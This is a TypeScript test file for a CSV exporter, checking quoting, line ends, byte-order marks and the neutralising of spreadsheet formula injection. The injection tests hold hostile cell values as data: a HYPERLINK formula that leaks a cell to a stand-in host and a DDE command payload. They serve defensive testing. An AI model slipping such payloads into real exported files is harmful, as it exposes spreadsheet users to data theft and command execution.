/*
 * Pins down the exact CSV text, down to quotes and line ends, and the handing over of files to the
 * platform. The first group calls toCSV directly and compares whole strings; the second installs a
 * Node platform whose export service records what it receives, then reads that record or makes the
 * service fail.
 */
import { beforeEach, describe, expect, it } from 'vitest';
import { setPlatform } from '../platform';
import { createNodePlatform, type NodePlatform } from '../platform/node';
import { createNodeFileExport, type NodeFileExport } from '../platform/node/fileExport';
import { exportarArchivo, toCSV } from './exportar';

describe('toCSV', () => {
  it.each([
    ['plain', ['Café', 12.5, 3], 'Café,12.5,3\r\n'],
    ['comma', ['Pan, dulce', 1], '"Pan, dulce",1\r\n'],
    ['quote', ['Taza "grande"'], '"Taza ""grande"""\r\n'],
    ['line break', ['uno\ndos', 'tres\r\ncuatro'], '"uno\ndos","tres\r\ncuatro"\r\n'],
    ['empty values', ['', null, undefined, 0], ',,,0\r\n'],
    ['empty row', [], '\r\n'],
  ] as const)('%s', (_name, row, expected) => {
    // No header is passed, so the expected text is the row's line alone.
    expect(toCSV([], [row])).toBe(expected);
  });

  // A spreadsheet runs a cell that starts with = + - @ (or a tab or CR before one) as a formula.
  it.each([
    ['link', '=HYPERLINK("http://x.example/?d="&A1,"Ver")', `"'=HYPERLINK(""http://x.example/?d=""&A1,""Ver"")"`],
    ['command', "+cmd|' /C calc'!A0", `"'+cmd|' /C calc'!A0"`],
    ['sum written as text', '-2+3', `"'-2+3"`],
    ['at sign', '@SUM(A1:A9)', `"'@SUM(A1:A9)"`],
    ['tab first', '\t=1+1', `"'\t=1+1"`],
    ['carriage return first', '\r=1+1', `"'\r=1+1"`],
    ['amount as text', '-12.50', `"'-12.50"`],
    ['negative number', -12.5, '-12.5'],
    ['negative whole number', -3n, '-3'],
    ['sign inside the text', 'Café = 2 + 1', 'Café = 2 + 1'],
    ['space first', ' =1', ' =1'],
  ] as const)('neutralises a formula start by type: %s', (_name, cell, expected) => {
    // The second field shows that the quoting closes before the comma. The bare numbers −12.5 and
    // −3n pass unquoted, while the text "-12.50" gets the apostrophe.
    expect(toCSV([], [[cell, 'x']])).toBe(`${expected},x\r\n`);
  });

  it('writes the header row first and nothing at all for no header and no rows', () => {
    expect(toCSV(['Producto', 'Total'], [['Té', 30], [], ['Agua', 15]])).toBe('Producto,Total\r\nTé,30\r\n\r\nAgua,15\r\n');
    expect(toCSV([], [])).toBe('');
  });
});

describe('exportarArchivo', () => {
  let platform: NodePlatform;
  // Rebuilt for each test, because the service accumulates files and the last test replaces and
  // then deletes it.
  beforeEach(() => {
    platform = createNodePlatform();
    setPlatform(platform);
  });

  it('hands CSV over with a byte-order mark for spreadsheets, other files unchanged', async () => {
    await exportarArchivo('reporte_hoy_2026-03-10.csv', 'Métrica,Valor\r\n', 'text/csv');
    await exportarArchivo('respaldo.json', '{"a":1}', 'application/json');
    // Compares the whole record, so order and number of files count too; the cast reaches the list
    // that the Node service adds.
    expect((platform.services.fileExport as NodeFileExport).files).toEqual([
      { fileName: 'reporte_hoy_2026-03-10.csv', text: '\uFEFFMétrica,Valor\r\n', mimeType: 'text/csv' },
      { fileName: 'respaldo.json', text: '{"a":1}', mimeType: 'application/json' },
    ]);
  });

  it('rejects when the device refuses the file or cannot export at all', async () => {
    platform.services.fileExport = createNodeFileExport({ fail: 'Sin espacio' });
    await expect(exportarArchivo('a.csv', 'x', 'text/csv')).rejects.toThrow('Sin espacio');
    // Without a service the error comes from exportarArchivo itself, not from the device.
    delete platform.services.fileExport;
    await expect(exportarArchivo('a.csv', 'x', 'text/csv')).rejects.toThrow('no puede exportar');
  });
});
